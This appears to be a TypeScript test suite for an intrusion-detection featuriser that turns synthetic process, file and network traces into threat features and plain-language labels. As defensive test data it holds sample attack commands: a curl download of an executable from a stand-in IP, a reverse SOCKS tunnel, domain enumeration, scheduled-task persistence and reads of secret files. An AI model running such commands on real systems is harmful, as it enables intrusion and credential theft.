import { describe, test } from 'node:test';
import assert from 'node:assert/strict';
import { EXTRA_V3, featurize, NAMES, NAMES_V2, plainName } from '../../../../src/devmode/agent/heads/govthreats.ts';
import { CATEGORIES } from '../../../../src/devmode/agent/heads/govthreats_tables.ts';
import { holds } from '../../../../src/devmode/agent/heads/rules.ts';
import { deepFreeze } from './fixtures/freeze.ts';

type Trace = Record<string, unknown>;
const SYS = 'C:\\Windows\\System32\\';
const proc = (image: string, more: Record<string, unknown> = {}) => ({ name: image, path: image.includes('\\') ? image : `${SYS}${image}`, ...more });
const conn = (dst: string, proc: string, more: Record<string, unknown> = {}) => ({ dst, proc, ...more });
const times = <T>(n: number, make: (i: number) => T): T[] => Array.from({ length: n }, (_, i) => make(i));
/** The 1-based numbers of the red-flag categories that hold. */
const held = (f: Record<string, number>) => CATEGORIES.flatMap((c, i) => (holds(c, f) ? [i + 1] : []));
const pick = (f: Record<string, number>, names: string[]) => Object.fromEntries(names.map((n) => [n, f[n]]));

describe('intrusion features: names and the empty window', () => {
  test('NAMES is the 52 base names then the 9 extra names, in the model order', () => {
    assert.deepEqual(NAMES_V2, [
      'srv_spawn_shell', 'srv_spawn_any', 'webdir_script_write', 'webscript_by_server', 'incrementing_names', 'fetch_cmd',
      'fetch_to_userw_then_exec', 'unsigned_userw_exec', 'unsigned_ext_conns', 'core_name_outside_sysdir', 'unsigned_dll_userdir',
      'masq_plus_unsigned_dll', 'secret_reads', 'secret_rate_per_min', 'secret_reader_shell_or_server', 'imds_conn',
      'post_file_cmd', 'inspect_service_cmd', 'bytes_out_ext_max_log', 'ad_enum_cmd', 'ldap_conns_log', 'kerb_conns_nonlsass_log',
      'kerberoast_cmd', 'dcsync_like', 'laps_read', 'laps_bulk', 'edr_dir_listing', 'securitycenter_query', 'remote_tasklist',
      'tasklist_count', 'tunnel_cmd', 'tunnel_from_userw', 'internal_fanout_max', 'llm_api_conns', 'llm_child_procs',
      'offensive_tool', 'tool_diversity_60s', 'retry_variation', 'proc_rate', 'median_gap_log', 'wsmprovhost_spawn_shell',
      'winrm_conns', 'pth_cmd', 'sam_save', 'schtask_userw', 'n_procs_log', 'n_files_log', 'n_net_log', 'unsigned_count',
      'max_depth', 'progfiles_frac', 'ctx_parent_frac',
    ]);
    assert.deepEqual(EXTRA_V3, [
      'shell_parent_noninteractive', 'listening_proc_spawns_shell', 'recon_cmd_distinct', 'signed_host_userw_unsigned_dll_same_dir',
      'exe_written_then_run_any', 'beacon_max_same_dst', 'new_file_proc_ext_conns', 'remote_svc_shell', 'red_flag_categories',
    ]);
    assert.deepEqual(NAMES, [...NAMES_V2, ...EXTRA_V3]);
  });

  test('an empty, absent or non-record trace gives 61 zeros, keyed in the model order', () => {
    for (const t of [{}, undefined, null, 'trace', []]) {
      const f = featurize(t);
      assert.deepEqual(Object.keys(f), NAMES);
      assert.ok(Object.values(f).every((v) => v === 0), JSON.stringify(t));
    }
  });
});

describe('intrusion features: edge cases', () => {
  const cases: [string, Trace, Record<string, number>][] = [
    ['one process: the four timing features are 0 even with a time', { processes: [proc('nmap.exe', { t: 12 })] },
      { tool_diversity_60s: 0, retry_variation: 0, proc_rate: 0, median_gap_log: 0 }],
    ['cmd.exe under w3wp.exe counts as a server\'s shell, a server\'s child and a shell of a non-interactive parent', { processes: [proc('cmd.exe', { parent: 'w3wp.exe' })] },
      { srv_spawn_shell: 1, srv_spawn_any: 1, shell_parent_noninteractive: 1, red_flag_categories: 1 }],
    ['two reads of one secret at 0 and 30 s', { files: [0, 30].map((t) => ({ path: 'C:\\site\\web.config', op: 'read', t })) },
      { secret_reads: 1, secret_rate_per_min: 0.2 }],
    ['a single secret read has no rate', { files: [{ path: '/app/.env', op: 'read', t: 5 }] }, { secret_reads: 1, secret_rate_per_min: 0 }],
    ['reads closer than a second use a span of one second', { files: ['/a/.env', '/b/.env'].map((path) => ({ path, op: 'read', t: 3 })) },
      { secret_reads: 2, secret_rate_per_min: 12 }],
    ['127.0.0.1 is not internal: counted as an unsigned outside connection, skipped as a beacon',
      { processes: [proc('C:\\Users\\ana\\x.exe', { signed: false })], network: times(3, () => conn('127.0.0.1', 'x.exe')) },
      { unsigned_ext_conns: 3, beacon_max_same_dst: 0, unsigned_userw_exec: 1 }],
    ['signed null counts as unsigned in all three unsigned counts',
      { processes: [proc('C:\\Users\\ana\\x.exe', { signed: null })], network: [conn('203.0.113.5', 'x.exe')] },
      { unsigned_userw_exec: 1, unsigned_ext_conns: 1, unsigned_count: 1 }],
    ['a process without signed counts as signed', { processes: [proc('C:\\Users\\ana\\x.exe')], network: [conn('203.0.113.5', 'x.exe')] },
      { unsigned_userw_exec: 0, unsigned_ext_conns: 0, unsigned_count: 0 }],
    ['entries without a port match no port test', { network: [conn('10.0.0.5', 'a.exe'), conn('10.0.0.6', 'b.exe', { port: null })] },
      { ldap_conns_log: 0, kerb_conns_nonlsass_log: 0, winrm_conns: 0, internal_fanout_max: 1 }],
    ['ports compare as numbers', { network: [conn('10.0.0.5', 'a.exe', { port: 389 }), conn('10.0.0.5', 'a.exe', { port: '88' }), conn('10.0.0.5', 'lsass.exe', { port: 88 })] },
      { ldap_conns_log: Math.log(2), kerb_conns_nonlsass_log: Math.log(2) }],
    ['three connections of one program to one public address', { network: times(3, () => conn('203.0.113.5', 'beacon.exe')) },
      { beacon_max_same_dst: 3, red_flag_categories: 1 }],
    ['beacons skip browsers, internal, listening and benign hosts, but not look-alikes of them',
      { network: [
        ...times(3, () => conn('203.0.113.5', 'chrome.exe')), ...times(3, () => conn('10.0.0.9', 'x.exe')),
        ...times(3, () => conn('0.0.0.0', 'x.exe')), ...times(3, () => conn('cdn.brisolt.app', 'x.exe')),
        ...times(2, () => conn('notexample.com', 'x.exe')),
      ] },
      { beacon_max_same_dst: 2 }],
    ['one command running whoami then hostname counts one recon text', { processes: [proc('cmd.exe', { cmdline: 'cmd /c whoami & hostname' })] },
      { recon_cmd_distinct: 1 }],
    ['two commands, whoami and hostname, count two', { processes: [proc('whoami.exe', { cmdline: 'whoami' }), proc('hostname.exe', { cmdline: 'HOSTNAME' })] },
      { recon_cmd_distinct: 2, red_flag_categories: 1 }],
    ['johnny.exe is an offensive tool, since it contains "john"', { processes: [proc('C:\\Tools\\johnny.exe')] }, { offensive_tool: 1 }],
    ['a DNS lookup of an AI service makes no parentless process its child',
      { network: [{ host: 'api.openai.com', port: 53, proto: 'dns' }], processes: times(3, () => proc('powershell.exe', { parent: null })) },
      { llm_api_conns: 1, llm_child_procs: 0 }],
    ['tool diversity counts distinct images from 0 to 60 s after each start, inclusive',
      { processes: [...times(6, (i) => proc(`t${i}.exe`, { t: 100 + i * 12 })), proc('late.exe', { t: 161 }), proc('t0.exe', { t: 100 })] },
      { tool_diversity_60s: 6, red_flag_categories: 1, retry_variation: 0 }],
    ['retries: distinct commands per image, except the context and routine programs',
      { processes: [...['a', 'b', 'c'].map((c) => proc('x.exe', { cmdline: c })), proc('x.exe', { cmdline: 'a' }), ...['1', '2'].map((c) => proc('chrome.exe', { cmdline: c }))] },
      { retry_variation: 2 }],
    ['process rate and the median gap', { processes: [0, 2, 10].map((t) => proc('a.exe', { t })) },
      { proc_rate: 3 / 10, median_gap_log: Math.log(1 + 5) }],
    ['a web script written twice under numbered names', { files: ['shell1.aspx', 'shell22.aspx', 'other.aspx'].map((n) => ({ path: `C:\\inetpub\\wwwroot\\${n}`, op: 'write', proc: 'w3wp.exe' })) },
      { webdir_script_write: 3, webscript_by_server: 3, incrementing_names: 1, red_flag_categories: 1 }],
    ['a program written to a user folder and then started; a later write does not count',
      { files: [{ path: 'C:\\Users\\ana\\AppData\\x.exe', op: 'write', t: 5 }, { path: 'C:\\Users\\ana\\AppData\\y.exe', op: 'write', t: 50 }],
        processes: [proc('C:\\Users\\ana\\AppData\\x.exe', { t: 5 }), proc('C:\\Users\\ana\\AppData\\y.exe', { t: 20 })] },
      { fetch_to_userw_then_exec: 1, exe_written_then_run_any: 1 }],
    ['a signed host in a user folder loading an unsigned DLL from its own folder',
      { processes: [proc('C:\\Users\\ana\\App\\app.exe', { signed: true })], modules: [{ path: 'C:\\Users\\ana\\App\\version.dll', proc: 'app.exe', signed: false }] },
      { signed_host_userw_unsigned_dll_same_dir: 1, unsigned_dll_userdir: 1 }],
    ['the same DLL beside a host in Program Files does not count as the same-folder load',
      { processes: [proc('C:\\Program Files\\App\\app.exe', { signed: true })], modules: [{ path: 'C:\\Program Files\\App\\version.dll', proc: 'app.exe', signed: false }] },
      { signed_host_userw_unsigned_dll_same_dir: 0, progfiles_frac: 1 }],
    ['largest bytes sent outside, and the deepest process', { network: [conn('203.0.113.5', 'a.exe', { bytes_out: 99 }), conn('10.0.0.1', 'a.exe', { bytes_out: 1e6 })], processes: [proc('a.exe', { depth: 4 })] },
      { bytes_out_ext_max_log: Math.log(100), max_depth: 4 }],
  ];
  for (const [note, trace, want] of cases) {
    test(note, () => assert.deepEqual(pick(featurize(trace), Object.keys(want)), want));
  }

  test('cmd.exe under w3wp.exe is named a web shell through red-flag category 1', () => {
    const f = featurize({ processes: [proc('cmd.exe', { parent: 'w3wp.exe' })] });
    assert.deepEqual(held(f), [1]);
    assert.equal(plainName(f), 'Web shell (a web server was made to run commands)');
  });
});

describe('intrusion red-flag categories and plain names', () => {
  const userExe = 'C:\\Users\\ana\\AppData\\Local\\x.exe';
  // [note, trace, the one category that holds (or none), the plain name]
  const cases: [string, Trace, number | null, string][] = [
    ['a web server starts a shell', { processes: [proc('cmd.exe', { parent: 'w3wp.exe' })] }, 1, 'Web shell (a web server was made to run commands)'],
    ['a web script written by another program: a name, not a category', { files: [{ path: 'C:\\inetpub\\wwwroot\\a.aspx', op: 'write', proc: 'x.exe' }] }, null, 'Web shell (a web server was made to run commands)'],
    ['a download command', { processes: [proc('curl.exe', { cmdline: 'curl -o a.exe http://198.51.100.7/a.exe' })] }, 2, 'Remote-control program being downloaded and started'],
    ['an unsigned program in a user folder', { processes: [proc(userExe, { signed: false })] }, 3, 'Hands-on-keyboard intrusion'],
    ['svchost.exe outside the Windows folder', { processes: [proc('C:\\Users\\Public\\svchost.exe')] }, 4, 'Disguised program loading a fake DLL'],
    ['three secret files read', { files: ['/a/.env', '/b/id_rsa', '/c/web.config'].map((path) => ({ path, op: 'read' })) }, 5, 'Password and key theft'],
    ['two secret files read: a name, not a category', { files: ['/a/.env', '/b/id_rsa'].map((path) => ({ path, op: 'read' })) }, null, 'Password and key theft'],
    ['the instance-metadata address', { network: [conn('169.254.169.254', 'x.exe')] }, 5, 'Password and key theft'],
    ['a file posted to a web drop', { processes: [proc('python.exe', { cmdline: 'python up.py --upload-file a.zip' })] }, 6, 'Data theft to a web drop'],
    ['domain enumeration', { processes: [proc('powershell.exe', { cmdline: 'Get-ADUser -Filter *' })] }, 7, 'Domain password attack'],
    ['a listing of a security product\'s folder', { processes: [proc('cmd.exe', { cmdline: 'cmd /c dir "C:\\Program Files\\CrowdStrike"' })] }, 8, 'Checking which security tools are installed'],
    ['a tunnel', { processes: [proc('C:\\Tools\\c.exe', { cmdline: 'c.exe client 203.0.113.9:8000 R:socks' })] }, 9, 'Hidden tunnel into the network'],
    ['an offensive tool', { processes: [proc('C:\\Tools\\nmap.exe')] }, 10, 'Automated (AI-driven) attack tools'],
    ['a shell under the remote-management host', { processes: [proc('cmd.exe', { parent: 'wsmprovhost.exe' })] }, 11, 'Spreading to other computers'],
    ['remote-management connections: a name, not a category', { network: [conn('10.0.0.7', 'x.exe', { port: 5985 })] }, null, 'Spreading to other computers'],
    ['one program reaching five internal hosts: a name, not a category', { network: times(5, (i) => conn(`10.0.0.${i + 1}`, 'x.exe')) }, null, 'Spreading to other computers'],
    ['two reconnaissance commands', { processes: [proc('whoami.exe', { cmdline: 'whoami /all' }), proc('systeminfo.exe', { cmdline: 'systeminfo' })] }, 12, 'Hands-on-keyboard intrusion'],
    ['a beacon', { network: times(3, () => conn('203.0.113.5', 'x.exe')) }, 13, 'Hands-on-keyboard intrusion'],
    ['three children of a program that calls an AI service', { network: [conn('api.anthropic.com', 'agent.exe')], processes: times(3, () => proc('python.exe', { parent: 'agent.exe' })) }, 14, 'Automated (AI-driven) attack tools'],
    ['a scheduled task that runs from a user folder', { processes: [proc('schtasks.exe', { cmdline: `schtasks /create /tn u /tr ${userExe}` })] }, 15, 'Hands-on-keyboard intrusion'],
    ['nothing at all', {}, null, 'Hands-on-keyboard intrusion'],
  ];
  for (const [note, trace, category, name] of cases) {
    test(`${note}: ${category === null ? 'no category' : `category ${category}`}, "${name}"`, () => {
      const f = featurize(trace);
      assert.deepEqual(held(f), category === null ? [] : [category]);
      assert.equal(f.red_flag_categories, category === null ? 0 : 1);
      assert.equal(plainName(f), name);
    });
  }

  test('the first name group that holds wins: a web shell that also reads secrets', () => {
    const f = featurize({ processes: [proc('cmd.exe', { parent: 'w3wp.exe' })], files: ['/a/.env', '/b/id_rsa', '/c/x.pem.secret'].map((path) => ({ path, op: 'read', proc: 'cmd.exe' })) });
    assert.deepEqual(held(f), [1, 5]);
    assert.equal(f.secret_reader_shell_or_server, 1);
    assert.equal(plainName(f), 'Web shell (a web server was made to run commands)');
  });
});

describe('intrusion features on live and odd input', () => {
  const live = {
    processes: [
      proc('C:\\Users\\ana\\AppData\\Local\\Temp\\x.exe', { signed: null, t: 4 }),
      proc('cmd.exe', { parent: 'w3wp.exe', cmdline: 'cmd /c whoami', t: 9 }),
    ],
    network: [
      ...times(3, (i) => ({ host: '203.0.113.5', port: 443, t: i, image: 'C:\\Users\\ana\\AppData\\Local\\Temp\\x.exe' })),
      ...times(2, (i) => ({ host: `10.0.0.${i + 1}`, port: 445, t: i, image: 'C:\\Windows\\System32\\cmd.exe' })),
      { host: 'api.openai.com', port: 53, t: 1, proto: 'dns' },
    ],
    files: [
      { path: 'C:\\inetpub\\wwwroot\\a.aspx', op: 'write', t: 2, image: 'C:\\Windows\\System32\\inetsrv\\w3wp.exe' },
      { path: 'C:\\site\\web.config', op: 'read', t: 3, image: 'C:\\Windows\\System32\\cmd.exe' },
    ],
  };
  const replay = {
    processes: live.processes,
    network: [
      ...times(3, () => ({ dst: '203.0.113.5', port: 443, proc: 'x.exe' })),
      ...times(2, (i) => ({ dst: `10.0.0.${i + 1}`, port: 445, proc: 'cmd.exe' })),
      { dst: 'api.openai.com', port: 53 },
    ],
    files: [
      { path: 'C:\\inetpub\\wwwroot\\a.aspx', op: 'write', t: 2, proc: 'w3wp.exe' },
      { path: 'C:\\site\\web.config', op: 'read', t: 3, proc: 'cmd.exe' },
    ],
  };

  test('a live-shaped window gives the same 61 values as its replay-shaped twin', () => {
    const f = featurize(live);
    assert.deepEqual(f, featurize(replay));
    assert.deepEqual(pick(f, ['unsigned_ext_conns', 'beacon_max_same_dst', 'internal_fanout_max', 'webscript_by_server', 'secret_reader_shell_or_server', 'llm_api_conns']),
      { unsigned_ext_conns: 3, beacon_max_same_dst: 3, internal_fanout_max: 2, webscript_by_server: 1, secret_reader_shell_or_server: 1, llm_api_conns: 1 });
  });

  test('without normalisation a live window has no destinations or processes on its entries', () => {
    const f = featurize(live, { normalizeSchema: false });
    assert.equal(f.unsigned_ext_conns, 0);
    assert.equal(f.webscript_by_server, 0);
    assert.deepEqual(featurize(replay, { normalizeSchema: false }), featurize(replay));
  });

  test('odd sections, null entries, numeric command lines, missing times and ports give a record of numbers', () => {
    const odd = {
      processes: [null, 7, { cmdline: 12345, path: 42, parent: {}, t: 'soon', depth: 'deep' }, { name: 'a.exe', t: '30' }],
      files: 'not a list',
      network: [{ dst: 5, port: 'none', bytes_out: 'lots' }, null],
      modules: { path: 'x' },
    };
    const f = featurize(odd);
    assert.deepEqual(Object.keys(f), NAMES);
    assert.ok(Object.values(f).every(Number.isFinite), JSON.stringify(f));
    assert.equal(f.n_procs_log, Math.log(3));
    assert.equal(f.proc_rate, 2 / 30, 'decimal text is a time; "soon" counts 0');
  });

  test('deep-frozen input, featurised twice, gives deep-equal records', () => {
    const frozen = deepFreeze(structuredClone(live));
    assert.deepEqual(featurize(frozen), featurize(frozen));
  });

  test('a window of 50,000 processes with 50,000 distinct images stays far from quadratic time', () => {
    const big = { processes: times(50_000, (i) => ({ name: `p${i}.exe`, t: i / 1000, cmdline: `run ${i}` })) };
    const t0 = process.cpuUsage();
    const f = featurize(big);
    const used = process.cpuUsage(t0);
    const ms = (used.user + used.system) / 1000;
    assert.equal(f.tool_diversity_60s, 50_000);
    assert.ok(ms < 5000, `${ms} ms`);
  });
});
